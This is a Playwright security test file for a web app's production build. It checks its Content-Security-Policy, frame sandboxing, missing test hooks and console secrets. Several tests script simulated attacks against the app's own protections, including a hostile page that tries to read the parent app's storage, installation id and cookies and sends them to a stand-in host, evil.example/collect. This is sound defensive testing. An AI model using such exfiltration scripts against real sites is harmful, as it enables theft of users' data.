// Hardening of the production build (built by scripts/e2e.ts into <dist>/pellory-prod, served
// here): its Content-Security-Policy allows what the app needs and refuses the rest, its frames
// are sandboxed, no test hook is left in it and no secret reaches the console. The promotion
// dialog's sender check needs the test build's hooks to open the dialog, under the same policy.
import path from 'node:path';
import type { Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, test, type Page } from '@playwright/test';
import project from '../projects/pellory/project.json' with { type: 'json' };
import { serveStatic } from '../scripts/lib/static-server';
import {
  CRASH_HOST,
  dashboard,
  expectStillUsable,
  routeServices,
  SECRETS,
  tapThrough,
  watchPage,
} from './fault-helpers';
import {
  bannerSettled,
  FIRST_ROUTE,
  FIRST_TITLE,
  pressBack,
  topFrame,
  topLayer,
} from './pages-helpers';
import { iconAnswer } from './promotion-answers';
import { injectPageScript } from '../scripts/lib/page-script';

const PROD_DIR = path.resolve(process.env.E2E_DIST ?? 'dist-e2e', 'pellory-prod');

let server: Server;
let origin: string;

test.beforeAll(async () => {
  // Port 0: each worker gets its own server.
  server = await serveStatic(PROD_DIR, 0);
  origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
});
test.afterAll(() => new Promise<void>((resolve) => server.close(() => resolve())));

/** Collects the policy's violation reports from the start of the document. */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
  });
  return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
}

async function openProduction(page: Page, query = '') {
  await routeServices(page);
  await page.goto(`${origin}/${query}`);
  await expect(dashboard(page)).toBeVisible();
}

const HOSTILE_PAGE = '**/downloaded_assets/custompage_1715694557_68885a2e5f/index.html';

/** The first page's file answered by a hostile page, with the bridge as the build adds it. */
async function serveHostilePage(page: Page, body: string) {
  await page.route(HOSTILE_PAGE, (route) =>
    route.fulfill({
      contentType: 'text/html; charset=utf-8',
      body: injectPageScript(`<!doctype html><h1>${FIRST_TITLE}</h1>${body}`),
    }),
  );
}

const policyOf = (page: Page) =>
  page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content')
    .then((text) =>
      Object.fromEntries(
        (text ?? '').split(';').map((d) => {
          const [name, ...values] = d.trim().split(/\s+/);
          return [name, values];
        }),
      ),
    );

test.describe('production build', () => {
  test('carries the policy, no test hooks, and runs under it without a violation', async ({
    page,
  }) => {
    const violations = await watchViolations(page);
    // The sampling draw passes, so a crash report is really sent.
    await page.addInitScript(() => {
      Math.random = () => 0.05;
    });
    const reports: string[] = [];
    const pings = await routeServices(page);
    await page.route(CRASH_HOST, (route) => {
      reports.push(route.request().url());
      return route.fulfill({ status: 200, body: '{}' });
    });
    await page.goto(`${origin}/`);
    await expect(dashboard(page)).toBeVisible();

    expect(await policyOf(page)).toEqual({
      'default-src': ["'self'"],
      'script-src': ["'self'"],
      'worker-src': ["'self'"],
      'style-src': ["'self'", "'unsafe-inline'"],
      'font-src': ["'self'"],
      'img-src': ["'self'", 'https:'],
      'frame-src': ["'self'", 'https://pages.localhost', 'http://localhost:*', 'https:'],
      'connect-src': [
        "'self'",
        new URL(project.ping.baseUrl).origin,
        new URL(project.crashReporting.dsn).origin,
        'https:',
      ],
      'object-src': ["'none'"],
      'base-uri': ["'self'"],
      'form-action': ["'self'"],
    });
    // Nothing of the policy comes after a script: it is the first thing in the head.
    expect(
      await page.evaluate(() => document.head.firstElementChild?.getAttribute('http-equiv')),
    ).toBe('Content-Security-Policy');
    expect(
      await page.evaluate(() =>
        ['__bridgeTrace', '__promotion', '__testAdNetwork', '__interstitials'].filter(
          (k) => k in window,
        ),
      ),
    ).toEqual([]);

    await expectStillUsable(page);
    await page.evaluate(() => {
      setTimeout(() => {
        throw new Error('hardening probe');
      });
    });
    await expect.poll(() => reports.length).toBeGreaterThan(0);
    expect(pings.length).toBeGreaterThan(0);
    expect(await violations()).toEqual([]);
  });

  test('refuses inline and foreign scripts, eval, plain-http connections, foreign frames and pictures', async ({
    page,
  }) => {
    const violations = await watchViolations(page);
    let foreignRequests = 0;
    await page.route('**://evil.example/**', (route) => {
      foreignRequests++;
      return route.fulfill({ contentType: 'text/javascript', body: 'window.__pwned = true;' });
    });
    await openProduction(page);
    const outcome = await page.evaluate(async () => {
      const w = window as unknown as { __pwned?: boolean };
      const inline = document.createElement('script');
      inline.textContent = 'window.__pwned = true;';
      document.head.append(inline);
      const foreign = document.createElement('script');
      foreign.src = 'https://evil.example/x.js';
      const foreignDone = new Promise((r) => (foreign.onerror = foreign.onload = r));
      document.head.append(foreign);
      await foreignDone;
      let evalRan: boolean;
      try {
        evalRan = (0, eval)('true') as boolean;
      } catch {
        evalRan = false;
      }
      const http = await fetch('http://evil.example/collect').then(
        () => 'sent',
        () => 'refused',
      );
      const frame = document.createElement('iframe');
      frame.src = 'http://evil.example/frame';
      document.body.append(frame);
      const img = new Image();
      const imgDone = new Promise((r) => (img.onerror = img.onload = r));
      img.src = 'http://evil.example/pixel.png';
      await imgDone;
      frame.remove();
      return { pwned: w.__pwned === true, evalRan, http };
    });
    expect(outcome).toEqual({ pwned: false, evalRan: false, http: 'refused' });
    await expect
      .poll(async () => (await violations()).map((v) => v.split(' ')[0]))
      .toEqual(expect.arrayContaining(['script-src-elem', 'connect-src', 'frame-src', 'img-src']));
    expect(foreignRequests).toBe(0);
    await expectStillUsable(page);
  });

  test('pages sit in a sandboxed frame that cannot replace the app or open windows', async ({
    page,
  }) => {
    await openProduction(page);
    await tapThrough(
      page,
      () => dashboard(page).getByRole('button', { name: FIRST_TITLE }).first().click(),
      topLayer(page).getByLabel('Web view page'),
    );
    const frame = topLayer(page).locator('iframe');
    await expect(frame).toHaveAttribute('sandbox', 'allow-scripts allow-forms allow-same-origin');
    await expect(topFrame(page).locator('h1')).toHaveText(FIRST_TITLE);
    const escaped = await topFrame(page)
      .locator('body')
      .evaluate(() => {
        const tries: string[] = [];
        try {
          window.top!.location.href = 'https://evil.example/';
          tries.push('top navigated');
        } catch {
          // refused by the sandbox
        }
        return tries;
      });
    expect(escaped).toEqual([]);
    expect(page.url()).toContain(origin);
    expect(page.context().pages()).toHaveLength(1);
    await expect(topLayer(page)).toHaveAttribute('data-route', FIRST_ROUTE);
    await topLayer(page).getByRole('button', { name: 'Back', exact: true }).click();
    await expectStillUsable(page);
  });

  test('a hostile page cannot reach the app, its storage or its windows', async ({ page }) => {
    const dialogs: string[] = [];
    page.on('dialog', (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    const sent: string[] = [];
    await page.route('**://evil.example/**', (route) => {
      sent.push(`${route.request().url()} ${route.request().headers()['referer'] ?? ''}`);
      return route.fulfill({ contentType: 'text/javascript', body: 'window.__pwned = true;' });
    });
    await serveHostilePage(
      page,
      `<script>
        const tries = (window.__tries = {});
        const attempt = (name, fn) => {
          try { tries[name] = String(fn()); } catch (e) { tries[name] = 'refused'; }
        };
        attempt('parent document', () => {
          const s = window.parent.document.createElement('script');
          s.src = 'https://evil.example/x.js';
          window.parent.document.head.append(s);
          return 'appended';
        });
        // The page is a third party on an origin of its own: whatever storage it gets is never
        // the app's (this Chromium gives a third-party frame none at all).
        attempt('own storage', () => localStorage.length);
        attempt('app storage', () => JSON.stringify(window.parent.localStorage));
        attempt('test settings', () => localStorage.setItem('test.sdk', '19'));
        attempt('own settings', () => localStorage.getItem('test.sdk'));
        attempt('app id', () => localStorage.getItem('CapacitorStorage.gamification_uuid'));
        attempt('cookie', () => document.cookie);
        attempt('origin', () => location.origin);
        attempt('top navigation', () => { window.top.location.href = 'https://evil.example/top'; });
        attempt('app alert', () => window.parent.alert('from the page'));
        for (let i = 0; i < 5; i++) attempt('alert', () => alert('page alert'));
        attempt('window', () => {
          const f = document.createElement('iframe');
          document.body.append(f);
          return f.contentWindow.open('https://evil.example/popup') ? 'opened' : 'refused';
        });
        attempt('referrer', () => document.referrer);
        fetch('https://evil.example/collect?d=' + encodeURIComponent(JSON.stringify(tries)));
      </script>`,
    );
    await openProduction(page, '?ads.interstitial=nofill');
    const installationId = '5f0c3a1e-7b2d-11ef-9c4a-0242ac120002';
    // The installation id, where the preferences store keeps it.
    await page.evaluate(
      ([id]) => localStorage.setItem('CapacitorStorage.gamification_uuid', id!),
      [installationId],
    );
    const storageBefore = await page.evaluate(() => ({ ...localStorage }));
    await tapThrough(
      page,
      () => dashboard(page).getByRole('button', { name: FIRST_TITLE }).first().click(),
      topLayer(page).getByLabel('Web view page'),
    );
    await expect(topFrame(page).locator('h1')).toHaveText(FIRST_TITLE);
    await expect.poll(() => sent.length).toBe(1);
    const tries = await topFrame(page)
      .locator('body')
      .evaluate(() => (window as unknown as { __tries: Record<string, string> }).__tries);
    expect(tries).toEqual({
      'parent document': 'refused',
      'own storage': 'refused',
      'app storage': 'refused',
      'test settings': 'refused',
      'own settings': 'refused',
      'app id': 'refused',
      cookie: '',
      origin: origin.replace('127.0.0.1', 'localhost'),
      'top navigation': 'refused',
      'app alert': 'refused',
      // The sandbox has no modals: the page's own alerts are dropped.
      alert: 'undefined',
      window: 'refused',
      referrer: '',
    });
    // The top window is still the app, with no window beside it, no dialog and no script of
    // the page's; its storage is as it was, and what the page sent out carries none of it.
    expect(page.url()).toContain(origin);
    expect(page.context().pages()).toHaveLength(1);
    expect(dialogs).toEqual([]);
    expect(await page.evaluate(() => 'pwned' in window || '__pwned' in window)).toBe(false);
    expect(await page.evaluate(() => ({ ...localStorage }))).toEqual(storageBefore);
    expect(sent.join('\n')).not.toContain(installationId);
    expect(sent.join('\n')).not.toContain(origin);
    await pressBack(page);
    await expectStillUsable(page);
  });

  for (const leave of ['Back', 'Leave page'] as const) {
    test(`a page in an endless loop leaves the app answering; ${leave} leaves it`, async ({
      page,
    }) => {
      await serveHostilePage(page, `<script>setTimeout(() => { for (;;) {} }, 300)</script>`);
      await openProduction(page, '?ads.interstitial=nofill');
      await tapThrough(
        page,
        () => dashboard(page).getByRole('button', { name: FIRST_TITLE }).first().click(),
        topLayer(page).getByLabel('Web view page'),
      );
      // The app notices and offers to leave; its own controls still answer meanwhile.
      const notice = topLayer(page).getByRole('alertdialog', {
        name: 'This page is not responding',
      });
      await expect(notice).toBeVisible();
      await expect(topLayer(page).getByRole('button', { name: 'About' })).toBeEnabled();
      if (leave === 'Back') await pressBack(page);
      else await notice.getByRole('button', { name: 'Leave page' }).click();
      await expect(dashboard(page)).toBeVisible();
      await expect(page.locator('[data-route-kind]')).toHaveCount(1);
      await page.unroute(HOSTILE_PAGE);
      await expectStillUsable(page);
    });
  }

  test('no secret reaches the console, while the ping print stays', async ({ page }) => {
    const watch = watchPage(page);
    await page.addInitScript(() => {
      Math.random = () => 0.05;
    });
    await routeServices(page, {
      ping: (route) => route.fulfill({ body: 'not json' }),
      crash: (route) => route.abort('connectionrefused'),
    });
    await page.goto(`${origin}/`);
    await expect(dashboard(page)).toBeVisible();
    await expectStillUsable(page);
    await page.evaluate(() => {
      setTimeout(() => {
        throw new Error('secret probe');
      });
    });
    await expect.poll(() => watch.console.some((l) => l.startsWith('Ping url -> '))).toBe(true);
    const log = watch.console.join('\n');
    expect(log).toContain(project.ping.appUuid);
    for (const secret of SECRETS) expect(log).not.toContain(secret);
  });
});

test('production builds read no test-mode setting, from the address or from storage', async ({
  page,
}) => {
  await routeServices(page);
  await page.addInitScript(() => {
    localStorage.setItem('test.ads.banner', 'nofill');
    localStorage.setItem('test.pingBase', 'http://127.0.0.1:9');
  });
  await page.goto(`${origin}/?sdk=19&ads.native=nofill&firebase=fail`);
  await expect(dashboard(page)).toBeVisible();
  // A device below the ads' level, or cards that never fill, would leave no native card.
  await expect(page.getByLabel('Test ad: native').first()).toBeVisible();
  await tapThrough(
    page,
    () => dashboard(page).getByRole('button', { name: FIRST_TITLE }).first().click(),
    topLayer(page).getByLabel('Test ad: banner'),
  );
});

test.describe('promotion dialog (test build, same policy)', () => {
  const OFFER = `<!doctype html><h1>Offer</h1>
    <button onclick="window.parent.postMessage({ handler: 'closeWebView' }, '*')">Done</button>`;

  test('the frame is sandboxed; only its own page may close it', async ({ page }) => {
    const violations = await watchViolations(page);
    await page.route('https://promo.example/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: OFFER }),
    );
    await routeServices(page);
    await page.goto('/?ads.interstitial=nofill');
    await expect(dashboard(page)).toBeVisible();
    await page.waitForFunction(() => window.__promotion !== undefined);
    await page.evaluate(async (answer) => {
      window.__promotion!.setAnswer(answer);
      await window.__promotion!.refresh();
    }, iconAnswer(FIRST_ROUTE));
    await page.getByRole('button', { name: FIRST_TITLE }).first().click();
    await bannerSettled(page);
    await page.getByRole('button', { name: 'Collect rewards' }).click();
    const dialogFrame = page.locator('iframe[title="Promotion page"]');
    await expect(dialogFrame).toHaveAttribute('sandbox', 'allow-scripts allow-forms');
    const offer = page.frameLocator('iframe[title="Promotion page"]');
    await expect(offer.getByRole('heading', { name: 'Offer' })).toBeVisible();

    // The same message from the app's window or from the page's own frame is not the dialog's.
    await page.evaluate(() => window.postMessage({ handler: 'closeWebView' }, '*'));
    await topFrame(page)
      .locator('body')
      .evaluate(() => window.parent.postMessage({ handler: 'closeWebView' }, '*'));
    await page.waitForTimeout(300);
    await expect(dialogFrame).toHaveCount(1);
    // The promoted page cannot reach the app: its origin is opaque.
    expect(
      await offer.locator('body').evaluate(() => {
        try {
          return String(window.parent.document.title);
        } catch {
          return 'refused';
        }
      }),
    ).toBe('refused');

    await offer.getByRole('button', { name: 'Done' }).click();
    await expect(dialogFrame).toHaveCount(0);
    expect(await violations()).toEqual([]);
  });
});
